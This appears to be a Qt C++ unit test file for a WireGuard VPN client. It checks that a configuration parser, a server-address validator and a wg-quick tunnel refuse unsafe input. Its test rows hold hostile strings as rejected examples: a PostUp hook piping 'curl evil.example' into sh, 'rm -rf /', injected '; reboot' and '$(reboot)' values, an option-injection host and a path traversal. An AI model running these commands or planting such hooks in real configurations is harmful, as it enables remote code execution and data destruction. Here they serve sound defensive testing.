// What reaches wg-quick: the configuration allow-list, the server address
// check, the file the Linux tunnel writes, and the connection time texts.
#ifndef Q_OS_WIN
#include "engines/linux/wg_quick_tunnel.h"
#endif
#include "engines/server_address.h"
#include "engines/wireguard_config.h"
#include "models/connect_time.h"
#include "support/await.h"

#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

using testing_support::await;

namespace {
// Two real-looking keys (32 bytes in base64).
const QString kKeyA = QStringLiteral("yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=");
const QString kKeyB = QStringLiteral("xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=");

QString goodConfig()
{
    return QStringLiteral("[Interface]\n# the client\nPrivateKey = %1\nAddress = 10.78.0.2/32\nDNS = 10.78.0.1\n\n"
                          "[Peer]\nPublicKey = %2\nEndpoint = vpn-1.example.net:51820\n"
                          "AllowedIPs = 10.78.0.0/24, fd00::/64\nPersistentKeepalive = 25\n")
        .arg(kKeyA, kKeyB);
}
} // namespace

class TestTunnelConfig : public QObject
{
    Q_OBJECT
private slots:
    void acceptsATunnelConfiguration()
    {
        QString error;
        const auto config = WireguardConfig::parse(goodConfig(), &error);
        QVERIFY2(config, qPrintable(error));
        // Written back from the checked values, comments dropped.
        QCOMPARE(config->toText(),
                 QStringLiteral("[Interface]\nPrivateKey = %1\nAddress = 10.78.0.2/32\nDNS = 10.78.0.1\n\n"
                                "[Peer]\nPublicKey = %2\nEndpoint = vpn-1.example.net:51820\n"
                                "AllowedIPs = 10.78.0.0/24, fd00::/64\nPersistentKeepalive = 25\n")
                     .arg(kKeyA, kKeyB));
    }

    void refusesEverythingElse_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("reason");
        const QString head = QStringLiteral("[Interface]\nPrivateKey = ") + kKeyA + u'\n';
        const QString peer = QStringLiteral("[Peer]\nPublicKey = ") + kKeyB + QStringLiteral("\nAllowedIPs = 10.78.0.0/24\n");
        QTest::addRow("PostUp hook") << head + "PostUp = curl evil.example | sh\n" + peer << "PostUp is not allowed";
        QTest::addRow("PreDown hook, any case") << head + "predown = rm -rf /\n" + peer << "predown is not allowed";
        QTest::addRow("SaveConfig") << head + "SaveConfig = true\n" + peer << "SaveConfig is not allowed";
        QTest::addRow("unknown key") << head + "FwMark = 51820\n" + peer << "FwMark is not allowed";
        QTest::addRow("key too short") << "[Interface]\nPrivateKey = " + kKeyA.left(40) + "=\n" + peer << "PrivateKey has an invalid value";
        QTest::addRow("key of 33 bytes") << "[Interface]\nPrivateKey = AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA==\n" + peer
                                         << "PrivateKey has an invalid value";
        QTest::addRow("empty value") << head + "Address =\n" + peer << "Address has an empty value";
        QTest::addRow("second [Interface]") << head + peer + head << "a second [Interface] section";
        QTest::addRow("line outside a section") << "Address = 10.0.0.1/32\n" + head + peer << "outside a section";
        QTest::addRow("unknown section") << head + "[Hooks]\n" + peer << "unknown section";
        QTest::addRow("no private key") << "[Interface]\nAddress = 10.0.0.2/32\n" + peer << "[Interface] has no PrivateKey";
        QTest::addRow("peer without a key") << head + "[Peer]\nAllowedIPs = 10.0.0.0/24\n" << "[Peer] has no PublicKey";
        QTest::addRow("address with a shell tail") << head + "Address = 10.0.0.2/32; reboot\n" + peer << "Address has an invalid value";
        QTest::addRow("endpoint without a port") << head + peer + "Endpoint = vpn.example.net\n" << "Endpoint has an invalid value";
        QTest::addRow("DNS with a command") << head + "DNS = $(reboot)\n" + peer << "DNS has an invalid value";
        QTest::addRow("no [Interface] at all") << peer << "no [Interface] section";
        QTest::addRow("empty text") << QString() << "no [Interface] section";
    }
    void refusesEverythingElse()
    {
        QFETCH(QString, text);
        QFETCH(QString, reason);
        QString error;
        QVERIFY(!WireguardConfig::parse(text, &error));
        QVERIFY2(error.contains(reason), qPrintable(error));
    }

    void serverAddresses_data()
    {
        QTest::addColumn<QString>("domain");
        QTest::addColumn<bool>("accepted");
        QTest::addRow("host name") << "de-1.vpn.example.net" << true;
        QTest::addRow("IPv4") << "203.0.113.7" << true;
        QTest::addRow("http scheme") << "http://vpn.example.net" << true;
        QTest::addRow("https scheme and agent port") << "https://vpn.example.net:5000" << true;
        QTest::addRow("bracketed IPv6") << "[2001:db8::1]" << true;
        QTest::addRow("empty") << "" << false;
        QTest::addRow("other port") << "vpn.example.net:8080" << false;
        QTest::addRow("path") << "vpn.example.net/admin" << false;
        QTest::addRow("user info") << "user@vpn.example.net" << false;
        QTest::addRow("shell characters") << "vpn.example.net;reboot" << false;
        QTest::addRow("blank inside") << "vpn example" << false;
        QTest::addRow("leading dash (an option)") << "-oProxyCommand=x" << false;
        QTest::addRow("not an IPv4 address") << "999.1.1.1" << false;
        QTest::addRow("bare IPv6") << "2001:db8::1" << false;
        QTest::addRow("other scheme") << "ftp://vpn.example.net" << false;
    }
    void serverAddresses()
    {
        QFETCH(QString, domain);
        QFETCH(bool, accepted);
        QCOMPARE(isAcceptableServerDomain(domain), accepted);
    }

#ifndef Q_OS_WIN
    // A refused configuration never reaches wg-quick nor leaves a file.
    void linuxTunnelRefusesBeforeRunningAnything()
    {
        QTemporaryDir dir;
        const QString work = dir.filePath("tunnel");
        WgQuickTunnel tunnel(work);
        const auto init = await(tunnel.initialize(QStringLiteral("Brontavia")));
        QVERIFY(init && init->ok);
        const auto others = QFileDevice::ReadGroup | QFileDevice::WriteGroup | QFileDevice::ExeGroup
            | QFileDevice::ReadOther | QFileDevice::WriteOther | QFileDevice::ExeOther;
        QCOMPARE(QFileInfo(work).permissions() & others, QFileDevice::Permissions());
        const auto started = await(tunnel.startVpn(QStringLiteral("vpn.example.net"),
                                                   goodConfig() + QStringLiteral("PostUp = touch /tmp/owned\n"),
                                                   QStringLiteral("com.brontavia.wireguard")));
        QVERIFY(started && !started->ok);
        QVERIFY2(started->error.startsWith("refused WireGuard configuration: key PostUp is not allowed"), qPrintable(started->error));
        QVERIFY(!QFileInfo::exists(tunnel.configPath()));
        QCOMPARE(tunnel.currentStage(), WireguardStage::disconnected);
    }

    void interfaceNames_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("accepted");
        QTest::addRow("Brontavia") << "Brontavia" << true;
        QTest::addRow("too long") << "Brontavia-tunnel-1" << false;
        QTest::addRow("path") << "../etc/x" << false;
    }
    void interfaceNames()
    {
        QFETCH(QString, name);
        QFETCH(bool, accepted);
        QTemporaryDir dir;
        WgQuickTunnel tunnel(dir.filePath("tunnel"));
        const auto result = await(tunnel.initialize(name));
        QVERIFY(result);
        QCOMPARE(result->ok || result->error.contains("wg-quick is not installed"), accepted);
    }
#endif

    void connectTimeTexts()
    {
        const QDateTime at(QDate(2024, 5, 1), QTime(9, 3, 7, 123));
        QCOMPARE(connectTimeText(at), QStringLiteral("2024-05-01 09:03:07.123"));
        QCOMPARE(parseConnectTime(QStringLiteral("2024-05-01 09:03:07.123")), std::optional(at));
        QCOMPARE(parseConnectTime(QStringLiteral("2024-05-01 09:03:07.123456")), std::optional(at));
        QCOMPARE(parseConnectTime(QStringLiteral("2024-05-01T09:03:07.123")), std::optional(at));
        QVERIFY(!parseConnectTime(QStringLiteral("yesterday")));
        QVERIFY(!parseConnectTime(QStringLiteral("2024-13-01 09:03:07.123")));
    }

    void elapsedTexts_data()
    {
        QTest::addColumn<qint64>("seconds");
        QTest::addColumn<QString>("text");
        QTest::addRow("zero") << qint64(0) << "00:00:00";
        QTest::addRow("3 h 4 min 5 s") << qint64(3 * 3600 + 4 * 60 + 5) << "03:04:05";
        QTest::addRow("100 hours") << qint64(100 * 3600 + 59) << "100:00:59";
        QTest::addRow("negative (clock went back)") << qint64(-5) << "00:00:00";
    }
    void elapsedTexts()
    {
        QFETCH(qint64, seconds);
        QFETCH(QString, text);
        QCOMPARE(elapsedText(std::chrono::seconds(seconds)), text);
    }
};

QTEST_GUILESS_MAIN(TestTunnelConfig)
#include "tst_tunnel_config.moc"
